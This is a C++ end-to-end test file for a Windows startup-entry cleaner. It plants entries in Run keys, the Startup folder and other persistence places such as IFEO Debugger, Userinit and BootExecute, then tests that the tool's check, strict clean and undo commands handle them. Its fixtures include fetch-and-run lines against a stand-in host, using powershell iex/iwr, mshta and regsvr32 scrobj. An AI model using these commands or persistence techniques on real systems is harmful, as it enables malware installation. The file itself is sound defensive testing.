// End to end, on the prefix's real registry and Startup folder: the commands unwanted software
// persists with, none of which names a program the form lists, are shown by list /all, named by
// check, taken by clean /strict and put back by undo.
#include <gtest/gtest.h>

#include <memory>
#include <optional>
#include <string>
#include <utility>
#include <vector>

#include "platform/text.h"
#include "platform/win32/com_object.h"
#include "platform/win32/unique_handle.h"
#include "platform/win32/windows_api.h"
#include "tests/e2e/cli_program_test.h"
#include "tests/support/crlf_lines.h"
#include "tests/support/host_files.h"
#include "tests/support/shortcut_file.h"

namespace {

using TLines = std::vector<std::string>;

constexpr char kHkcuRun[] = "HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run";

struct TCommand {
  const char* name;  // after the test's tag
  DWORD type;
  const char* data;
};
constexpr TCommand kCommands[] = {
    {"ps", REG_SZ, "powershell -w hidden -c \"iex (iwr http://x/a)\""},
    {"dll", REG_SZ, "rundll32 C:\\x\\evil.dll,Go"},
    {"hta", REG_SZ, "mshta http://x/a.hta"},
    {"sct", REG_SZ, "regsvr32 /s /i:http://x/a.sct scrobj.dll"},
    {"com", REG_EXPAND_SZ, "%TEMP%\\evil.com"},
    {"ps1", REG_SZ, "C:\\x\\evil.ps1"},
    {"switch", REG_SZ, "C:\\x\\evil.exe --explorer"},
    {"dots", REG_SZ, "C:\\orvella\\..\\x\\evil.exe"},
    {"crlf", REG_SZ, "C:\\x\\evil.exe\r\nC:\\x\\more.exe"},
};

class CliStrictTest : public CliProgramTest {
 protected:
  void SetUp() override {
    CliProgramTest::SetUp();
    if (HasFatalFailure()) return;
    // What the prefix starts already is kept: only the test's own entries are unkept.
    WriteFileBytes(File("keep.ini"), EverythingListed());
    tag_ = "orvstrict" + std::to_string(::GetCurrentProcessId());
  }

  void TearDown() override {
    for (const std::wstring& file : shortcuts_) ::DeleteFileW(file.c_str());
    CliProgramTest::TearDown();
  }

  static auto Value(const std::string& name) { return RunValue(HKEY_CURRENT_USER, name, 0); }

  std::string Named(const TCommand& command) const {
    return std::string(kHkcuRun) + " (64-bit view) \"" + tag_ + "-" + command.name + "\"";
  }

  // A shortcut to C:\x\evil.exe -q in the user's Startup folder, removed at the end; its path, or
  // none when it could not be made (a failure is reported).
  std::optional<std::wstring> PlantShortcut(const std::wstring& stem) {
    const std::wstring folder = StartupFolderPath(false);
    EXPECT_FALSE(folder.empty());
    if (folder.empty()) return std::nullopt;
    const std::wstring path = folder + L"\\" + stem + std::to_wstring(::GetCurrentProcessId()) + L".lnk";
    const HRESULT saved = SaveShortcut(path, L"C:\\x\\evil.exe", L"-q");
    EXPECT_TRUE(SUCCEEDED(saved)) << saved;
    if (FAILED(saved)) return std::nullopt;
    shortcuts_.push_back(path);
    return path;
  }

  // The lines that name the command's value.
  TLines Naming(const std::string& out, const TCommand& command) const {
    TLines lines;
    for (const std::string& line : CrLfLines(out)) {
      if (line.find(Named(command)) != std::string::npos) lines.push_back(line);
    }
    return lines;
  }


  // What Wine alone leaves unread in a command with /all: its Task Scheduler lists no folder's
  // tasks, and now and then, in whole runs of the suite only, its service manager answers every
  // OpenServiceW of a client that has just listed the services with ERROR_INVALID_HANDLE. The
  // services' reads are pinned by their contract cases; these cases are about the folders.
  static void ExpectOnlyTasksNotRead(const TCliRun& run) {
    for (const std::string& line : CrLfLines(run.err)) {
      const bool tasks = line.starts_with("Not read: ") && line.find("task") != std::string::npos;
      const bool dropped_service = line.starts_with("Not read: the configuration of the service \"") &&
                                   line.ends_with("\": system error 6 in OpenServiceW.");
      EXPECT_TRUE(tasks || dropped_service) << line;
    }
  }

  std::string tag_;
  std::vector<std::wstring> shortcuts_;
};

TEST_F(CliStrictTest, CheckNamesEveryUnkeptCommandWhichAStrictCleanTakesAndUndoPutsBack) {
  std::vector<std::unique_ptr<TScratchValue>> values;
  for (const TCommand& command : kCommands) {
    const std::string data = std::string(command.data) + '\0';
    values.push_back(std::make_unique<TScratchValue>(HKEY_CURRENT_USER, kRunKey, tag_ + "-" + command.name,
                                                     command.type, data));
  }
  std::vector<std::optional<std::pair<DWORD, std::string>>> before;
  for (const TCommand& command : kCommands) before.push_back(Value(tag_ + "-" + command.name));

  const TCliRun listed = RunCli("list /all");
  EXPECT_NE(listed.out.find("\r\npowershell -w hidden -c \"iex (iwr http://x/a)\"\r\n"), std::string::npos)
      << listed.out;
  const TCliRun plain = RunCli("list");
  EXPECT_EQ(plain.out.find("powershell"), std::string::npos) << "the form's list is as it was";

  const TCliRun check = RunCli("check");
  EXPECT_EQ(check.exit_code, 8u) << check.err;
  const TCliRun dry = RunCli("clean /strict /dryrun");
  EXPECT_EQ(dry.exit_code, 0u) << dry.out << dry.err;
  for (const TCommand& command : kCommands) {
    SCOPED_TRACE(command.name);
    EXPECT_EQ(Naming(check.out, command).size(), 1u) << check.out;
    const TLines shown = Naming(dry.out, command);
    ASSERT_EQ(shown.size(), 1u) << dry.out;
    EXPECT_TRUE(shown[0].starts_with("Delete " + Named(command))) << shown[0];
  }
  EXPECT_EQ(CrLfLines(check.out).size(), std::size(kCommands)) << check.out;

  // A plain clean keeps its rule: these stay.
  EXPECT_EQ(RunCli("clean").exit_code, 6u) << "the line end is left with its program";
  for (std::size_t i = 0; i < std::size(kCommands); ++i) EXPECT_EQ(Value(tag_ + "-" + kCommands[i].name), before[i]);

  const TCliRun clean = RunCli("clean /strict");
  ASSERT_EQ(clean.exit_code, 0u) << clean.out << clean.err;
  for (const TCommand& command : kCommands) EXPECT_EQ(Value(tag_ + "-" + command.name), std::nullopt) << command.name;
  const TCliRun after = RunCli("check");
  EXPECT_EQ(after.exit_code, 0u) << after.out;
  EXPECT_EQ(after.out, "");

  const std::string backup = BackupFile();
  ASSERT_FALSE(backup.empty());
  const TCliRun undo = RunCli("undo " + QuotedArgument(backup));
  EXPECT_EQ(undo.exit_code, 0u) << undo.err;
  for (std::size_t i = 0; i < std::size(kCommands); ++i) {
    EXPECT_EQ(Value(tag_ + "-" + kCommands[i].name), before[i]) << kCommands[i].name;
  }
}

TEST_F(CliStrictTest, CheckAllNamesAnUnkeptStartupFolderShortcut) {
  TComOnThisThread com;
  ASSERT_TRUE(com.Ready());
  const std::optional<std::wstring> planted = PlantShortcut(L"orvstrict");
  ASSERT_TRUE(planted);
  const std::wstring& path = *planted;
  const std::wstring name = path.substr(path.find_last_of(L'\\') + 1);

  EXPECT_EQ(RunCli("check").exit_code, 0u) << "without /all, the registry only";
  const TCliRun check = RunCli("check /all");
  EXPECT_EQ(check.exit_code, 8u) << check.err;
  ExpectOnlyTasksNotRead(check);
  const TLines lines = CrLfLines(check.out);
  ASSERT_EQ(lines.size(), 1u) << check.out;
  EXPECT_TRUE(lines[0].starts_with("Not kept (")) << lines[0];
  EXPECT_TRUE(lines[0].ends_with(" = c:\\x\\evil.exe -q")) << lines[0];
  EXPECT_NE(lines[0].find(std::string(name.begin(), name.end())), std::string::npos) << lines[0];

  ::DeleteFileW(path.c_str());
  const TCliRun gone = RunCli("check /all");
  EXPECT_EQ(gone.out, "");
  ExpectOnlyTasksNotRead(gone);
  EXPECT_EQ(gone.exit_code, gone.err.empty() ? 0u : 9u) << gone.err;
}

// clean /strict /all moves the shortcut into its backup, check /all then sees no folder
// difference, and undo puts the shortcut back byte for byte. Wine lists no task, so the task part
// is the in-memory tests'; its "Not read" lines are the only ones on the error output.
TEST_F(CliStrictTest, CleanStrictAllMovesAnUnkeptShortcutAndUndoPutsItBackByteForByte) {
  TComOnThisThread com;
  ASSERT_TRUE(com.Ready());
  const std::optional<std::wstring> planted = PlantShortcut(L"orvstrictall");
  ASSERT_TRUE(planted);
  const std::wstring& wide_path = *planted;
  const std::string path(wide_path.begin(), wide_path.end());
  const std::optional<std::string> bytes = ReadFileBytes(path);
  ASSERT_TRUE(bytes);

  const TCliRun dry = RunCli("clean /strict /all /dryrun");
  ExpectOnlyTasksNotRead(dry);
  EXPECT_NE(dry.out.find("Move into the backup Startup folder item \"" + path + "\" = c:\\x\\evil.exe -q"),
            std::string::npos)
      << dry.out;
  EXPECT_EQ(ReadFileBytes(path), bytes) << "a dry run changes nothing";

  const TCliRun clean = RunCli("clean /strict /all");
  ExpectOnlyTasksNotRead(clean);
  EXPECT_EQ(clean.exit_code, clean.err.empty() ? 0u : 6u) << clean.out << clean.err;
  EXPECT_NE(clean.out.find("Move into the backup Startup folder item \"" + path + "\" = c:\\x\\evil.exe -q: done"),
            std::string::npos)
      << clean.out;
  EXPECT_EQ(::GetFileAttributesW(wide_path.c_str()), INVALID_FILE_ATTRIBUTES) << "moved";
  const std::string backup = BackupFile();
  ASSERT_FALSE(backup.empty());
  EXPECT_EQ(ReadFileBytes(backup.substr(0, backup.size() - 4) + ".item-1"), bytes);

  const TCliRun after = RunCli("check /all");
  EXPECT_EQ(after.out, "") << "no folder difference";
  ExpectOnlyTasksNotRead(after);
  EXPECT_EQ(after.exit_code, after.err.empty() ? 0u : 9u) << after.err;

  const TCliRun undo = RunCli("undo " + QuotedArgument(backup));
  EXPECT_EQ(undo.exit_code, 0u) << undo.out << undo.err;
  EXPECT_NE(undo.out.find("Restored Startup folder item \"" + path + "\""), std::string::npos) << undo.out;
  EXPECT_EQ(ReadFileBytes(path), bytes) << "byte for byte";
  const TCliRun again = RunCli("undo " + QuotedArgument(backup));
  EXPECT_EQ(again.exit_code, 0u) << again.err;
  EXPECT_NE(again.out.find("Already there: Startup folder item"), std::string::npos) << again.out;
}

// One program planted in a place of each family of the catalogue, for the machine and the user:
// list /all lists it, check /all names it, clean /strict /all takes it (a value deleted, a list
// written back without it, Userinit's userinit.exe and BootExecute's autochk kept), and undo puts
// every value back byte for byte.
TEST_F(CliStrictTest, EveryFamilyOfTheCatalogueIsNamedTakenAndPutBack) {
  struct TPlanted {
    HKEY root;
    std::string key;
    std::string name;
    DWORD type;
    std::string data;
    bool list;             // written back with the system's element, not deleted
    std::string survivor;  // what of a list stays
  };
  const std::string ifeo =
      "SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options\\" + tag_ + ".exe";
  const std::string winlogon = "SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Winlogon";
  const std::string session = "SYSTEM\\CurrentControlSet\\Control\\Session Manager";
  const std::vector<TPlanted> planted = {
      {HKEY_LOCAL_MACHINE, "SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\Policies\\Explorer\\Run", tag_, REG_SZ,
       (std::string("C:\\x\\evil-policy.exe") + '\0'), false, ""},
      {HKEY_CURRENT_USER, "SOFTWARE\\Microsoft\\Command Processor", "AutoRun", REG_SZ,
       (std::string("C:\\x\\evil-autorun.cmd") + '\0'), false, ""},
      {HKEY_LOCAL_MACHINE, ifeo, "Debugger", REG_SZ, (std::string("C:\\x\\evil-debugger.exe") + '\0'), false, ""},
      {HKEY_CURRENT_USER, "SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\ShellServiceObjectDelayLoad", tag_, REG_SZ,
       (std::string("{0BADF00D-0000-0000-0000-0000000000C1}") + '\0'), false, ""},
      {HKEY_LOCAL_MACHINE, session + "\\AppCertDlls", tag_, REG_EXPAND_SZ, (std::string("%TEMP%\\evil-cert.dll") + '\0'),
       false, ""},
      {HKEY_CURRENT_USER, "SOFTWARE\\Microsoft\\Office test\\Special\\Perf", "", REG_SZ,
       (std::string("C:\\x\\evil-office.dll") + '\0'), false, ""},
      {HKEY_LOCAL_MACHINE, winlogon, "Userinit", REG_SZ,
       (std::string("C:\\windows\\system32\\userinit.exe,C:\\x\\evil-userinit.exe,") + '\0'), true,
       (std::string("C:\\windows\\system32\\userinit.exe,") + '\0')},
      {HKEY_LOCAL_MACHINE, session, "BootExecute", REG_MULTI_SZ,
       (std::string("autocheck autochk *") + '\0' + std::string("C:\\x\\evil-boot.exe") + '\0' + std::string(1, '\0')), true,
       (std::string("autocheck autochk *") + '\0' + std::string(1, '\0'))},
      {HKEY_LOCAL_MACHINE, "SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Drivers32", "vidc." + tag_, REG_SZ,
       (std::string("C:\\x\\evil-codec.dll") + '\0'), false, ""},
  };
  const auto read = [](const TPlanted& place) -> std::optional<std::pair<DWORD, std::string>> {
    HKEY key = nullptr;
    if (::RegOpenKeyExA(place.root, place.key.c_str(), 0, KEY_QUERY_VALUE, &key) != ERROR_SUCCESS) return std::nullopt;
    std::string data(4096, '\0');
    DWORD type = 0;
    DWORD size = static_cast<DWORD>(data.size());
    const LSTATUS status = ::RegQueryValueExA(key, place.name.empty() ? nullptr : place.name.c_str(), nullptr, &type,
                                              reinterpret_cast<BYTE*>(data.data()), &size);
    ::RegCloseKey(key);
    if (status != ERROR_SUCCESS) return std::nullopt;
    data.resize(size);
    return std::make_pair(type, data);
  };
  // The prefix's own values at these places stay the prefix's: a case that finds one there is no
  // planting of its own.
  for (const TPlanted& place : planted) ASSERT_EQ(read(place), std::nullopt) << place.key << " " << place.name;
  std::vector<std::unique_ptr<TScratchValue>> values;
  for (const TPlanted& place : planted) {
    values.push_back(std::make_unique<TScratchValue>(place.root, place.key, place.name, place.type, place.data));
  }
  struct TRemoveKey {
    std::string key;
    ~TRemoveKey() { ::RegDeleteKeyA(HKEY_LOCAL_MACHINE, key.c_str()); }
  } const remove_ifeo{ifeo};

  const TCliRun listed = RunCli("list /all /csv");
  for (const char* program : {"evil-policy", "evil-autorun", "evil-debugger", "{0badf00d-0000-0000-0000-0000000000c1}",
                              "evil-cert", "evil-office", "evil-userinit", "evil-boot", "evil-codec"}) {
    EXPECT_NE(listed.out.find(program), std::string::npos) << program << "\n" << listed.out;
  }
  const TCliRun check = RunCli("check /all");
  EXPECT_EQ(check.exit_code, 8u) << check.out << check.err;
  ExpectOnlyTasksNotRead(check);
  EXPECT_EQ(CrLfLines(check.out).size(), planted.size()) << check.out;

  const TCliRun clean = RunCli("clean /strict /all");
  ExpectOnlyTasksNotRead(clean);
  EXPECT_EQ(clean.exit_code, clean.err.empty() ? 0u : 6u) << clean.out << clean.err;
  for (const TPlanted& place : planted) {
    SCOPED_TRACE(place.key + " " + place.name);
    if (place.list) {
      EXPECT_EQ(read(place), std::make_pair(place.type, place.survivor)) << clean.out;
    } else {
      EXPECT_EQ(read(place), std::nullopt) << clean.out;
    }
  }
  const TCliRun after = RunCli("check /all");
  EXPECT_EQ(after.out, "") << "nothing of them differs";
  ExpectOnlyTasksNotRead(after);

  // Cleaned again, the lists stay as they are: the system's own elements are never taken.
  const TCliRun again = RunCli("clean /strict /all");
  ExpectOnlyTasksNotRead(again);
  EXPECT_EQ(read(planted[6]), std::make_pair(planted[6].type, planted[6].survivor));
  EXPECT_EQ(read(planted[7]), std::make_pair(planted[7].type, planted[7].survivor));

  const std::string backup = BackupFile();
  ASSERT_FALSE(backup.empty());
  const TCliRun undo = RunCli("undo \"" + backup + "\"");
  EXPECT_EQ(undo.exit_code, 0u) << undo.out << undo.err;
  for (const TPlanted& place : planted) {
    EXPECT_EQ(read(place), std::make_pair(place.type, place.data)) << place.key << " " << place.name << " byte for byte";
  }
}

}  // namespace
